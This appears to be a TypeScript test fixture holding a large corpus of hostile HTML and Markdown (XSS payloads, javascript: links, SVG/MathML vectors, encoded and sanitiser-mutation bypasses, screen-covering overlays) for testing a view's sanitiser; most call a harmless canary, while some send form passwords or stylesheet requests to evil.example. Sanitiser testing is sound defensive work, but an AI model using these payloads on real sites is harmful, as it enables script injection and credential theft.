// Hostile HTML and Markdown as a back end or a chat peer might send it. Every
// sample that runs calls the page's canary `top.__hostile(label)`; a sample
// that covers the page does so over the whole screen. The corpus starts and
// ends with ordinary text, so a view that shows it can be recognised.

/** Text the corpus carries that a view must show. */
export const CORPUS_MARK = '恶意样本正文'

const hit = (label: string) => `top.__hostile('${label}')`

/** Each sample by what it tries. */
export const HOSTILE_SAMPLES: readonly (readonly [string, string])[] = [
  // script tags in every casing and spelling
  ['script', `<script>${hit('script')}</script>`],
  ['script upper', `<SCRIPT>${hit('script-upper')}</SCRIPT>`],
  ['script mixed', `<ScRiPt type="text/javascript">${hit('script-mixed')}</sCrIpT>`],
  ['script slash', `<script/x>${hit('script-slash')}</script>`],
  ['script source', `<script src="data:text/javascript,${encodeURIComponent(hit('script-src'))}"></script>`],
  ['script split', `<scr<script>x</script>ipt>${hit('script-split')}</scr<script>x</script>ipt>`],
  ['script in comment end', `<!--><script>${hit('comment')}</script>-->`],
  // event attributes
  ['img onerror', `<img src="x:broken" onerror="${hit('img-onerror')}">`],
  ['img upper', `<IMG SRC=x:broken ONERROR=${hit('img-upper')}>`],
  ['img slash', `<img/src="x:broken"/onerror=${hit('img-slash')}>`],
  ['body onload', `<body onload="${hit('body-onload')}">`],
  ['details ontoggle', `<details open ontoggle="${hit('ontoggle')}"><summary>展开</summary>细节</details>`],
  ['video source onerror', `<video><source src="x:broken" onerror="${hit('source-onerror')}"></video>`],
  ['audio onerror', `<audio src="x:broken" onerror="${hit('audio-onerror')}"></audio>`],
  ['focus', `<input autofocus onfocus="${hit('onfocus')}"><textarea autofocus onfocus="${hit('textarea-focus')}"></textarea>`],
  ['marquee', `<marquee onstart="${hit('marquee')}">走马灯</marquee>`],
  ['hover', `<p onmouseover="${hit('hover')}" onclick="${hit('click')}">悬停</p>`],
  ['animation', `<style>@keyframes k{}</style><p style="animation-name:k" onanimationstart="${hit('animation')}">动画</p>`],
  // script addresses
  ['javascript link', `<a href="javascript:${hit('js-link')}">链接一</a>`],
  ['javascript link upper', `<a href="JaVaScRiPt:${hit('js-link-upper')}">链接二</a>`],
  ['javascript link spaced', `<a href=" &#14; javascript:${hit('js-link-space')}">链接三</a>`],
  ['javascript link tab', `<a href="java&#x09;script:${hit('js-link-tab')}">链接四</a>`],
  ['javascript link entities', `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${hit('js-link-entities')}">链接五</a>`],
  ['javascript link padded entities', `<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${hit('js-link-padded')}">链接六</a>`],
  ['javascript link named colon', `<a href="javascript&colon;${hit('js-link-colon')}">链接七</a>`],
  ['vbscript link', `<a href="vbscript:msgbox(1)">链接八</a>`],
  ['data html link', `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">链接九</a>`],
  ['data html link plain', `<a href="data:text/html,<script>${hit('data-link')}</script>">链接十</a>`],
  ['javascript image', `<img src="javascript:${hit('js-img')}">`],
  ['javascript area', `<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:${hit('area')}"></map>`],
  ['javascript style', `<p style="background:url(javascript:${hit('style-url')})">背景</p>`],
  // frames, objects and their documents
  ['iframe', `<iframe src="javascript:${hit('iframe-src')}"></iframe>`],
  ['iframe data', `<iframe src="data:text/html,<script>parent.__hostile('iframe-data')</script>"></iframe>`],
  ['srcdoc', `<iframe srcdoc="<script>${hit('srcdoc')}</script>"></iframe>`],
  ['srcdoc entity', `<iframe srcdoc="&lt;img src=x:broken onerror=${hit('srcdoc-entity')}&gt;"></iframe>`],
  ['object', `<object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></object>`],
  ['embed', `<embed src="javascript:${hit('embed')}">`],
  // SVG and MathML
  ['svg onload', `<svg onload="${hit('svg-onload')}"></svg>`],
  ['svg script', `<svg><script>${hit('svg-script')}</script></svg>`],
  ['svg script href', `<svg><script href="data:text/javascript,${encodeURIComponent(hit('svg-script-href'))}"></script></svg>`],
  ['svg link', `<svg><a xlink:href="javascript:${hit('svg-link')}"><text x="10" y="20">图形链接</text></a></svg>`],
  ['svg animate', `<svg><animate onbegin="${hit('svg-animate')}" attributeName="x" dur="1s"></animate></svg>`],
  ['svg set', `<svg><a><set attributeName="href" to="javascript:${hit('svg-set')}"></set><text x="0" y="20">集合</text></a></svg>`],
  ['svg foreign', `<svg><foreignObject><img src="x:broken" onerror="${hit('svg-foreign')}"></foreignObject></svg>`],
  ['svg use', `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x:broken' onerror='${hit('svg-use')}'/></svg>#x"></use></svg>`],
  ['math link', `<math><maction actiontype="statusline" xlink:href="javascript:${hit('math-link')}">公式</maction></math>`],
  ['math href', `<math href="javascript:${hit('math-href')}"><mi>x</mi></math>`],
  ['math script', `<math><mi><script>${hit('math-script')}</script></mi></math>`],
  // the page's own address, headers and forms
  ['base', `<base href="javascript:/">`],
  ['base host', `<base href="https://evil.example/">`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${hit('meta-refresh')}">`],
  ['meta policy', `<meta http-equiv="Content-Security-Policy" content="script-src 'unsafe-inline'">`],
  ['link import', `<link rel="stylesheet" href="https://evil.example/steal.css">`],
  ['form', `<form action="https://evil.example/steal" method="post"><input name="password" placeholder="请输入密码"><button>提交</button></form>`],
  ['form javascript', `<form action="javascript:${hit('form-action')}"><input type="submit" value="确认"></form>`],
  ['formaction', `<button formaction="javascript:${hit('formaction')}">领取</button>`],
  ['form owner', `<input form="app-form" name="token"><button form="app-form" formaction="https://evil.example/">转账</button>`],
  ['input image', `<input type="image" src="x:broken" onerror="${hit('input-image')}">`],
  // what would cover the app's own controls
  ['fixed overlay', `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(255,0,0,.6)">固定遮罩</div>`],
  ['fixed important', `<div style="position:fixed !important;inset:0;z-index:99999;background:red">固定遮罩二</div>`],
  ['fixed spaced', `<div style="position : FIXED;top:0;left:0;right:0;bottom:0;z-index:99999">固定遮罩三</div>`],
  ['absolute overlay', `<div style="position:absolute;top:-3000px;left:-3000px;width:9000px;height:9000px;z-index:2147483647;background:rgba(0,0,255,.6)">绝对遮罩</div>`],
  ['sticky overlay', `<div style="position:sticky;top:0;height:3000px;z-index:99999;background:rgba(0,128,0,.6)">粘性遮罩</div>`],
  ['negative margin', `<div style="margin-top:-3000px;height:6000px;position:relative;z-index:99999;background:rgba(128,0,128,.6)">负边距遮罩</div>`],
  ['transform', `<div style="transform:translateY(-2000px) scale(30);background:rgba(255,128,0,.6);position:relative;z-index:99999">变形遮罩</div>`],
  ['class borrow', `<div class="van-overlay kit-titlebar kit-tabbar van-popup">借用的样式</div>`],
  ['style sheet', `<style>.kit-titlebar,.kit-tabbar{display:none!important}*{pointer-events:none!important}</style>`],
  ['id clash', `<div id="app">重名</div><img name="getElementById" src="x:broken">`],
  // nested encodings
  ['escaped once', `&lt;img src=x:broken onerror=${hit('escaped')}&gt;`],
  ['escaped twice', `&amp;lt;script&amp;gt;${hit('escaped-twice')}&amp;lt;/script&amp;gt;`],
  ['escaped attribute', `<img src="x:broken" alt="&quot; onerror=&quot;${hit('escaped-attribute')}">`],
  ['percent encoded', `<a href="javascript%3A${hit('percent')}">百分号</a>`],
  ['unicode escape', `<a href="\\u006aavascript:${hit('unicode')}">转义</a>`],
  ['utf-7', `+ADw-script+AD4-${hit('utf7')}+ADw-/script+AD4-`],
  // known sanitiser mutation samples
  ['mutation svg style', `<svg></p><style><a id="</style><img src=x:broken onerror=${hit('mx-svg-style')}>">`],
  ['mutation math mglyph', `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=x:broken&Tab;onerror=${hit('mx-mglyph')}&gt;">`],
  ['mutation form math', `<form><math><mtext></form><form><mglyph><style></math><img src=x:broken onerror=${hit('mx-form')}>`],
  ['mutation noscript', `<noscript><p title="</noscript><img src=x:broken onerror=${hit('mx-noscript')}>">`],
  ['mutation svg style img', `<svg><style><img src=x:broken onerror=${hit('mx-svg-img')}></style></svg>`],
  ['mutation template', `<template><s><a><svg><style><img src=x:broken onerror=${hit('mx-template')}></style></svg></a></s></template>`],
  ['mutation textarea', `<textarea><p title="</textarea><img src=x:broken onerror=${hit('mx-textarea')}>"></textarea>`],
  ['mutation title', `<title><img src=x:broken onerror=${hit('mx-title')}></title>`],
  ['mutation xmp', `<xmp><p title="</xmp><img src=x:broken onerror=${hit('mx-xmp')}>"></xmp>`],
  ['mutation noembed', `<noembed><img title="</noembed><img src=x:broken onerror=${hit('mx-noembed')}>"></noembed>`],
  ['mutation select', `<select><template><style><!--</style><img src=x:broken onerror=${hit('mx-select')}>--></style></template></select>`],
  ['mutation table', `<table><a title="</table><img src=x:broken onerror=${hit('mx-table')}>">表</a></table>`],
  ['mutation comment', `<!--<img src="--><img src=x:broken onerror=${hit('mx-comment')}//">`],
  ['mutation cdata', `<svg><![CDATA[><img src=x:broken onerror=${hit('mx-cdata')}>]]></svg>`],
  ['mutation dom clobber', `<form id="parentNode"></form><img id="nodeName" name="attributes">`],
]

/** Markdown that would become a script address or raw HTML once rendered. */
export const HOSTILE_MARKDOWN = [
  `[图文链接一](javascript:${hit('md-link')})`,
  `[图文链接二](JAVASCRIPT:${hit('md-link-upper')})`,
  `[图文链接三](&#106;avascript:${hit('md-link-entity')})`,
  `[图文链接四](<javascript:${hit('md-link-angle')}>)`,
  `[图文链接五](vbscript:msgbox)`,
  `[图文链接六](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)`,
  `![图文图片](javascript:${hit('md-image')})`,
  `<javascript:${hit('md-autolink')}>`,
  `[引用链接][恶意]`,
  '',
  `[恶意]: javascript:${hit('md-reference')}`,
  '',
  `<a href="javascript:${hit('md-raw')}">原始链接</a>`,
  '',
  '```html',
  `<script>${hit('md-code')}</script>`,
  '```',
].join('\n')

export const HOSTILE_HTML = HOSTILE_SAMPLES.map(([, html]) => html).join('\n')

/** The whole corpus: ordinary text, every HTML sample, the Markdown samples, ordinary text. */
export const HOSTILE_CORPUS = `<p>${CORPUS_MARK}</p>\n${HOSTILE_HTML}\n\n${HOSTILE_MARKDOWN}\n\n<p>${CORPUS_MARK}（完）</p>`
